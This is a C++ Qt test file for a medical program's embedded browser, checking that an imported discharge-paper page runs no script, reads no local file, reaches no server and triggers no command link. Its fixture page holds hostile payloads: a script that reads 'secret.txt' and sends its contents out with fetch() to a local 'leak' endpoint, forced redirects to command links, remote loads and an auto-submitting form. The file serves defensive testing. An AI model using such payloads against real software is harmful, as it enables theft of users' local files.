// A page the program did not write (an imported discharge paper, any page
// from outside) in the real browser engine: it runs no script, reads no
// other local file, reaches no server and triggers no command link, however
// it tries.
#include <QFile>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>

#include "platform/files/files.h"
#include "platform/qt/convert.h"
#include "tests/demo_form/demo_form.h"
#include "tests/platform_qt/qt_test_support.h"

namespace {

using qthost::ToQt;

const char* kHead = "<html><head><meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1251\">";

class HostilePage : public qttest::QtHostTest {
protected:
    void SetUp() override {
        QtHostTest::SetUp();
        ASSERT_TRUE(dir.isValid());
        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
        QObject::connect(&server, &QTcpServer::newConnection, [this] { ++connections; });
        ui::Application->CreateForm(demo::FormDemo);
        // The program's handler: it sees every navigation and cancels the
        // commands, as the workspace does.
        demo::FormDemo->WebBrowser1.OnBeforeNavigate2 = [this](const std::string& url, bool& cancel) {
            seen.push_back(url);
            if (url.find('^') != std::string::npos) cancel = true;
        };
        demo::FormDemo->Show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(host->WindowOf(*demo::FormDemo, false)));
        view = WidgetOf<QWebEngineView>(demo::FormDemo->WebBrowser1);
        ASSERT_NE(view, nullptr);
    }

    void Write(const char* name, const std::string& cp1251) {
        QFile f(dir.filePath(QString::fromLatin1(name)));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(cp1251.data(), static_cast<qint64>(cp1251.size()));
    }
    std::string Path(const char* name) const { return sys::ProgramPathOf(dir.path().toStdString()) + "\\" + name; }
    std::string Remote(const char* name) const {
        return "http://127.0.0.1:" + std::to_string(server.serverPort()) + "/" + name;
    }
    QString Js(const char* js) { return RunJs(view->page(), QString::fromLatin1(js)).toString(); }

    QTemporaryDir dir;
    QTcpServer server;
    int connections = 0;
    QWebEngineView* view = nullptr;
    std::vector<std::string> seen;
};

TEST_F(HostilePage, RunsNoScriptReadsNoFileReachesNoServerAndTriggersNoCommand) {
    Write("secret.txt", "СЕКРЕТ");
    // A frame of the paper that tries from inside.
    Write("inner.htm", std::string(kHead) + "<meta http-equiv=\"refresh\" content=\"0;url=я^8^\">"
                                            "<script>top.location.href='я^9^';</script></head>"
                                            "<body onload=\"top.document.title='frame'\">Вложение</body></html>");
    Write("paper.htm",
          std::string(kHead) + "<title>Выписка</title>" +
              // a command link followed by itself, twice: by a refresh and by script
              "<meta http-equiv=\"refresh\" content=\"0;url=я^5^\">"
              "<script>location.href='я^6^';</script>"
              // scripts of every kind
              "<script>document.title='script';</script>"
              "<script src=\"" + Remote("s.js") + "\"></script>"
              // another local file read and sent out
              "<script>var x=new XMLHttpRequest();x.open('GET','secret.txt',false);x.send();"
              "document.title=x.responseText;fetch('" + Remote("leak") + "?'+x.responseText);</script>"
              "<link rel=\"stylesheet\" href=\"" + Remote("s.css") + "\">"
              "</head><body onload=\"document.title='onload'\">"
              "<img src=\"missing.png\" onerror=\"location.href='я^7^'\">"
              "<img src=\"" + Remote("a.png") + "\">"
              "<iframe src=\"" + Remote("f.htm") + "\"></iframe>"
              "<iframe src=\"inner.htm\"></iframe>"
              "<form id=\"f\" method=\"post\" action=\"" + Remote("post") + "\"><input name=\"a\" value=\"1\"></form>"
              "<script>document.getElementById('f').submit();</script>"
              "<p id=\"text\">Текст выписки</p></body></html>");

    ASSERT_TRUE(demo::FormDemo->WebBrowser1.Navigate(Path("paper.htm")));
    ASSERT_TRUE(WaitFor([&] { return Js("document.getElementById('text') ? 'shown' : ''") == "shown"; }));
    Settle(2500);  // the refreshes are due at once, the requests long sent

    EXPECT_EQ(Js("document.title"), ToQt("Выписка")) << "a script of the page ran";
    EXPECT_EQ(seen, std::vector<std::string>{Path("paper.htm")}) << "the page navigated by itself";
    EXPECT_EQ(demo::FormDemo->WebBrowser1.LocationURL(), Path("paper.htm"));
    EXPECT_EQ(view->url(), QUrl::fromLocalFile(dir.filePath("paper.htm")));
    EXPECT_EQ(connections, 0) << "the page reached a server";
}

// What a page from outside cannot do by itself the doctor still can: a link
// clicked goes to the program's handler, which decides (the workspace takes
// no command from a page it did not put on screen).
TEST_F(HostilePage, AClickedLinkStillGoesToTheProgramsHandler) {
    Write("paper.htm", std::string(kHead) + "<title>Выписка</title></head><body>"
                                            "<a id=\"cmd\" href=\"я^5^\">Жалобы</a></body></html>");
    ASSERT_TRUE(demo::FormDemo->WebBrowser1.Navigate(Path("paper.htm")));
    ASSERT_TRUE(WaitFor([&] { return Js("document.getElementById('cmd') ? 'shown' : ''") == "shown"; }));
    seen.clear();
    Js("document.getElementById('cmd').click()");
    ASSERT_TRUE(WaitFor([&] { return !seen.empty(); }));
    EXPECT_EQ(seen.front(), web::ProgramUrl(sys::ProgramPathOf(dir.path().toStdString()) + "/я^5^"));
    Settle(300);
    EXPECT_EQ(demo::FormDemo->WebBrowser1.LocationURL(), Path("paper.htm"));
}

}  // namespace
